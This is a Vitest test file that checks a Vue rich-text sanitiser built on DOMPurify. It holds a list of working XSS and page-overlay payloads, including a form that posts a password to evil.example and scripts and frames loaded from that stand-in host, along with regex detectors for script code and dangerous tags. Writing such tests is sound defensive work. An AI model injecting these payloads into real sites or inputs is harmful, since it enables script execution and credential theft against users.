// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import DOMPurify from 'dompurify';
import { sanitizeHtml } from './RichText.vue';

/** Known ways to run code, send data away or cover the app from HTML that the service hands over. */
const VECTORS: string[] = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<img src="javascript:alert(1)">',
  '<IMG SRC=JaVaScRiPt:alert(1)>',
  '<img src=`javascript:alert(1)`>',
  '<img """><script>alert(1)</script>">',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">点</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<body onload=alert(1)>',
  '<div onmouseover="alert(1)">悬停</div>',
  '<a href="javascript:alert(1)">点我</a>',
  '<a href="JAVASCRIPT:alert(1)">点我</a>',
  '<a href="java\tscript:alert(1)">点我</a>',
  '<a href="&#106;avascript:alert(1)">点我</a>',
  '<a href="vbscript:msgbox(1)">点我</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<iframe src="https://evil.example"></iframe>',
  '<frameset><frame src="https://evil.example"></frameset>',
  '<object data="https://evil.example/x.swf"></object>',
  '<embed src="https://evil.example/x.swf">',
  '<form action="https://evil.example/steal"><input name="pass"><button>提交</button></form>',
  '<form><button formaction="javascript:alert(1)">点</button></form>',
  '<input type="text" value="x" autofocus onfocus="alert(1)">',
  '<input type="image" src="x" onerror="alert(1)">',
  '<button onclick="location.reload()">刷新</button>',
  '<select><option>一</option></select>',
  '<textarea>写点什么</textarea>',
  '<isindex action="javascript:alert(1)" type="image">',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<marquee onstart=alert(1)>滚动</marquee>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<style>body{display:none}</style>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:red">盖住</div>',
  '<p style="position: absolute; z-index: 2147483647">浮层</p>',
  '<div style="background-image:url(https://evil.example/track.png)">追踪</div>',
  '<div style="background:url(javascript:alert(1))">旧</div>',
  '<div style="width:expression(alert(1))">旧</div>',
  '<div style="transform:scale(100)">放大</div>',
  '<span style="--x:url(https://evil.example)">变量</span>',
  '<div style="behavior:url(x.htc)">旧</div>',
  '<p style="color:red;position:fixed">红</p>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><script>alert(1)</script></template>',
  '<a href="#" onclick="alert(1)">锚点</a>',
  '<table background="javascript:alert(1)"><tr><td>表</td></tr></table>',
  '<div id="app">冒名</div><img name="cookie">',
];

/**
 * Signs of code that could run, looked for in the sanitised string: a script tag, an event
 * attribute with a space before it such as onload=, a script address in href, src, action or data,
 * and a script address inside url(). The i flag makes letter case irrelevant. The word alert alone
 * does not match, so harmless text left over from a dropped tag does not fail a vector.
 */
const CODE = /<script|\son\w+\s*=|(href|src|action|data)\s*=\s*["']?\s*(javascript|vbscript|data:text\/html)|url\(\s*javascript/i;
/**
 * Elements that take input, load other documents or affect the page as a whole. The leading
 * bracket limits the match to opening tags, so the word form in plain text passes, and the word
 * boundary keeps longer names that merely begin with one of these from matching.
 */
const CONTROLS =
  /<(form|input|button|select|option|textarea|iframe|frame|frameset|object|embed|style|link|meta|base|isindex)\b/i;
/**
 * Not tied to a tag or attribute, so it matches anywhere in the output, visible text included. A
 * new vector whose own words contain position or transform would fail even after its style was
 * removed.
 */
const COVERING = /position|z-index|transform|url\(|expression|behavior|--x/i;

describe('RichText sanitising', () => {
  // Wrapping each string in an array makes it a row of one argument, and %s puts the HTML itself
  // into the test name, so a failure names its vector.
  it.each(VECTORS.map((v) => [v]))('%s', (html) => {
    // The patterns must stay absent whether the third argument is off or on, so each vector is
    // sanitised twice.
    for (const fit of [false, true]) {
      const out = sanitizeHtml(DOMPurify, html, fit);
      expect(out).not.toMatch(CODE);
      expect(out).not.toMatch(CONTROLS);
      expect(out).not.toMatch(COVERING);
    }
  });

  // The counterpart to the vectors: what must survive. In the first row only position:fixed goes,
  // and the remaining style is written anew with a space after each colon, while the picture's
  // width:50% comes back exactly as given. The link gains target and rel.
  it.each([
    [
      'keeps colours, text and spacing',
      '<p style="color:red;position:fixed;margin-top:4px">红</p>',
      '<p style="color: red; margin-top: 4px">红</p>',
    ],
    ['keeps the words of a dropped form', '<form action="/x"><b>表单里的字</b></form>', '<b>表单里的字</b>'],
    [
      'keeps pictures and their sizes',
      '<img src="/a.png" width="300" style="width:50%">',
      '<img src="/a.png" width="300" style="width:50%">',
    ],
    [
      'keeps a plain link',
      '<a href="/#/content-route?travelLineId=5">线路</a>',
      '<a href="/#/content-route?travelLineId=5" target="_blank" rel="noopener noreferrer">线路</a>',
    ],
  ])('%s', (_case, html, expected) => {
    // The comparison covers the whole string, so attribute order and spacing count too. The third
    // argument is left out, so these are the results of its default.
    expect(sanitizeHtml(DOMPurify, html)).toBe(expected);
  });
});
